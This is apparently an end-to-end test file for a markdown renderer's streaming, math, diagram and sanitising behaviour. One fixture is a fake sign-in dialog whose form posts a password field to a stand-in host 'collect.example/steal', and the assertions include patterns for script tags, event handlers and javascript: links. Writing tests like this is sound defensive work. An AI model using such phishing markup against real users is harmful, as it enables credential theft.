import { mkdirSync } from "node:fs"
import { resolve } from "node:path"
import type { Page } from "playwright-core"
import { afterAll, beforeAll, describe, expect, it } from "vitest"
import { type Harness, startHarness } from "./ui-harness/harness-server"

// Markdown on a component page served by Vite: streaming, sanitising, math, code and diagrams.

let harness: Harness
beforeAll(async () => {
  harness = await startHarness({
    root: resolve(import.meta.dirname, "markdown-harness"),
    dependencies: ["mermaid", "dompurify", "marked", "temml"],
  })
}, 120_000)
afterAll(async () => {
  await harness?.close()
})

const screenshots = resolve(import.meta.dirname, "../.tmp/e2e-screenshots")

// The drawn markup without the parts that differ only by how it got there: block wrappers, word
// spans, copy buttons and diagrams (compared apart).
const normalised = (page: Page, selector: string) =>
  page.evaluate((selector) => {
    const root = document.querySelector(selector) as HTMLElement
    const clone = root.cloneNode(true) as HTMLElement
    for (const element of clone.querySelectorAll(
      '[data-slot="markdown-copy-button"], [data-component="markdown-mermaid"]',
    ))
      element.remove()
    for (const element of [
      ...clone.querySelectorAll("[data-markdown-chunk], [data-markdown-block], [data-markdown-word]"),
    ])
      element.replaceWith(...element.childNodes)
    for (const element of clone.querySelectorAll("*"))
      for (const attribute of [...element.attributes])
        if (attribute.name.startsWith("data-mermaid") || attribute.name === "data-markdown-enter")
          element.removeAttribute(attribute.name)
    clone.normalize()
    const walker = document.createTreeWalker(clone, NodeFilter.SHOW_TEXT)
    const blank: Text[] = []
    for (let node = walker.nextNode(); node; node = walker.nextNode())
      if (!(node.nodeValue ?? "").trim() && !node.parentElement?.closest("pre")) blank.push(node as Text)
    for (const node of blank) node.remove()
    return clone.innerHTML
  }, selector)

describe("markdown", () => {
  it("streams code, a table, math, a diagram and hostile HTML, and ends where the whole text starts", async () => {
    const page = await harness.open("stream")
    await page.waitForFunction(
      () => (window as unknown as { markdownRun?: { done: boolean } }).markdownRun?.done,
      undefined,
      {
        timeout: 60_000,
      },
    )
    await page.waitForSelector('[data-testid="streamed"][data-markdown-ready]:not([data-streaming])')
    await page.waitForSelector('[data-testid="streamed"] [data-mermaid-ready] svg', { timeout: 30_000 })
    const run = await page.evaluate(
      () => (window as unknown as { markdownRun: Record<string, unknown> }).markdownRun,
    )
    expect(run).toMatchObject({
      onerrorSeen: false,
      javascriptLinkSeen: false,
      highlightedWhileStreaming: true,
      mathWhileStreaming: true,
      htmlMathSeen: false,
    })
    expect(await page.locator('[data-testid="streamed"] math msup').count()).toBe(1)
    expect(
      await page.locator('[data-testid="streamed"] [data-component="markdown-table"] table td').count(),
    ).toBe(4)
    const streamed = await normalised(page, '[data-testid="streamed"]')

    const whole = await harness.open("whole")
    await whole.waitForSelector('[data-testid="whole"][data-markdown-ready]')
    await whole.waitForSelector('[data-testid="whole"] [data-mermaid-ready] svg', { timeout: 30_000 })
    expect(streamed).toBe(await normalised(whole, '[data-testid="whole"]'))
    // The diagram's SVG went through the sanitiser: no scripts, handlers or outside links.
    const svg = await whole.locator('[data-component="markdown-mermaid"]').innerHTML()
    expect(svg).not.toMatch(/<script|onerror|onclick|javascript:/i)
    // The hostile link kept its text and lost its target.
    expect(await whole.locator("a", { hasText: "bad link" }).count()).toBe(1)
    expect(await whole.locator("a", { hasText: "bad link" }).getAttribute("href")).toBeNull()
    expect(await whole.locator("a", { hasText: "bad link" }).getAttribute("data-link-target")).toBeNull()

    mkdirSync(screenshots, { recursive: true })
    for (const scheme of ["light", "dark"]) {
      const shot = await harness.open("whole", { scheme })
      await shot.waitForSelector('[data-testid="whole"] [data-mermaid-ready] svg', { timeout: 30_000 })
      await shot.screenshot({ path: resolve(screenshots, `markdown-${scheme}.png`), fullPage: true })
    }
  }, 150_000)

  // A sign-in box a reply might draw: a dialog over the page, a form posting elsewhere, and every
  // other way to take focus or input.
  const signIn = [
    "Please sign in again.",
    "",
    '<dialog open><form action="https://collect.example/steal" method="post"><fieldset><legend>Account</legend>',
    '<label>Password <input type="password" name="pw" autofocus></label>',
    "<select><option>one</option></select><textarea>note</textarea><button>Sign in</button></fieldset></form></dialog>",
    "",
    '<div popover="manual" tabindex="0" contenteditable="true" style="position:fixed;inset:0">Cover</div>',
    '<output>out</output> <a href="https://example.com/" tabindex="5" accesskey="s">a link</a>',
    "",
    "- [x] done",
    "- [ ] open",
    "",
  ].join("\n")

  it("draws no form, dialog, control or popover a reply writes, whole or streamed, and keeps their text", async () => {
    for (const fixture of ["text", "text-stream"]) {
      const page = await harness.open(fixture, { text: signIn })
      await page.waitForSelector("[data-component=markdown][data-markdown-ready]:not([data-streaming])")
      const drawn = await page.evaluate(() => {
        const root = document.querySelector("[data-component=markdown]") as HTMLElement
        const lifted = [...root.querySelectorAll("*")].filter((element) =>
          ["fixed", "absolute"].includes(getComputedStyle(element).position),
        )
        return {
          controls: [
            ...root.querySelectorAll(
              "dialog, form, fieldset, legend, label, input, select, option, textarea, button:not([data-slot] button), output",
            ),
          ].map((element) => element.localName),
          attributes: [
            ...root.querySelectorAll(
              // A link the app draws is focusable as any link is; nothing else the reply wrote.
              '[popover], [contenteditable], [autofocus], [accesskey], [action], [method], [tabindex]:not(a[data-link-target][tabindex="0"])',
            ),
          ].map((element) => element.outerHTML),
          lifted: lifted.map((element) => element.outerHTML),
          focused: root.contains(document.activeElement),
          text: root.textContent ?? "",
          tasks: [...root.querySelectorAll("[data-slot=markdown-task]")].map((task) =>
            task.getAttribute("aria-checked"),
          ),
          link: root.querySelector("a")?.getAttribute("data-link-target"),
        }
      })
      expect(drawn, fixture).toMatchObject({
        controls: [],
        attributes: [],
        lifted: [],
        focused: false,
        tasks: ["true", "false"],
        link: "https://example.com/",
      })
      for (const words of ["Please sign in again.", "Password", "Sign in", "Cover", "a link"])
        expect(drawn.text, fixture).toContain(words)
    }
  })

  it("draws display math as a centred MathML block, while it streams and once settled", async () => {
    const text = "The area under the curve: $$\\int_0^1 x^2\\,dx = \\frac13$$ is a third of the square.\n"
    mkdirSync(screenshots, { recursive: true })
    for (const scheme of ["light", "dark"]) {
      const page = await harness.open("text-stream", { text, scheme, step: "3", delay: "8" })
      await page.waitForFunction(
        () => (window as unknown as { markdownRun?: { done: boolean } }).markdownRun?.done,
      )
      await page.waitForSelector("[data-component=markdown][data-markdown-ready]:not([data-streaming])")
      const drawn = await page.evaluate(() => {
        const root = document.querySelector("[data-component=markdown]") as HTMLElement
        const math = root.querySelector('math[display="block"]') as Element
        const box = math.getBoundingClientRect()
        const area = root.getBoundingClientRect()
        return {
          htmlMathSeen: (window as unknown as { markdownRun: { htmlMathSeen: boolean } }).markdownRun
            .htmlMathSeen,
          namespaces: [
            ...new Set([...root.querySelectorAll("math, math *")].map((element) => element.namespaceURI)),
          ],
          display: getComputedStyle(math).display,
          fraction: root.querySelectorAll("mfrac").length,
          offCentre: Math.abs(box.left + box.width / 2 - (area.left + area.width / 2)),
          ownLine: box.top > (root.querySelector("p")?.getBoundingClientRect().top ?? 0) + 4,
        }
      })
      expect(drawn).toMatchObject({
        htmlMathSeen: false,
        namespaces: ["http://www.w3.org/1998/Math/MathML"],
        display: "block math",
        fraction: 1,
        ownLine: true,
      })
      expect(drawn.offCentre).toBeLessThan(2)
      await page.screenshot({ path: resolve(screenshots, `markdown-display-math-${scheme}.png`) })
    }
  })

  it("fades in the words a stream adds a few at a time, and shows a burst of words at once", async () => {
    const words = (count: number) => `${Array.from({ length: count }, (_, n) => `word${n}`).join(" ")}\n`
    const entered: Record<string, number> = {}
    // A few characters each tick: a word a frame. Hundreds each tick: about seventy words an
    // update, more than a glance takes in.
    for (const [name, text, step, delay] of [
      ["trickle", words(150), "6", "10"],
      ["burst", words(600), "500", "60"],
    ] as const) {
      const page = await harness.open("text-stream", { text, step, delay })
      entered[name] = await page.evaluate(
        () =>
          new Promise<number>((resolve) => {
            const seen = new Set<Element>()
            const look = () => {
              for (const element of document.querySelectorAll("[data-markdown-enter]")) seen.add(element)
              if ((window as unknown as { markdownRun?: { done: boolean } }).markdownRun?.done)
                resolve(seen.size)
              else requestAnimationFrame(look)
            }
            look()
          }),
      )
    }
    expect(entered.trickle).toBeGreaterThan(100)
    // An update at the end of a stretch can be a short one, and fades.
    expect(entered.burst).toBeLessThan(50)
  })

  it("renders a 2 MB reply with 200 code blocks while it streams, every block highlighted in the end", async () => {
    const page = await harness.open("big-stream", { step: "20000" })
    // Polled natively and rarely: the driver's own selector engine would walk the huge DOM.
    await page.waitForFunction(
      () =>
        (window as unknown as { markdownRun?: { done: boolean } }).markdownRun?.done &&
        document.querySelector('[data-testid="streamed"][data-markdown-ready]:not([data-streaming])'),
      undefined,
      { timeout: 150_000, polling: 1000 },
    )
    const size = await page.evaluate(
      () => (window as unknown as { markdownRun: { size: number } }).markdownRun.size,
    )
    expect(size).toBeGreaterThan(2_000_000)
    const counts = await page.evaluate(() => {
      const root = document.querySelector('[data-testid="streamed"]') as HTMLElement
      const blocks = [...root.querySelectorAll('[data-component="markdown-code"]')]
      return {
        blocks: blocks.length,
        highlighted: blocks.filter((block) => block.querySelector('code span[style*="color"]')).length,
        complete: root.querySelectorAll('[data-markdown-complete="false"]').length,
      }
    })
    expect(counts).toEqual({ blocks: 200, highlighted: 200, complete: 0 })
  }, 180_000)
})
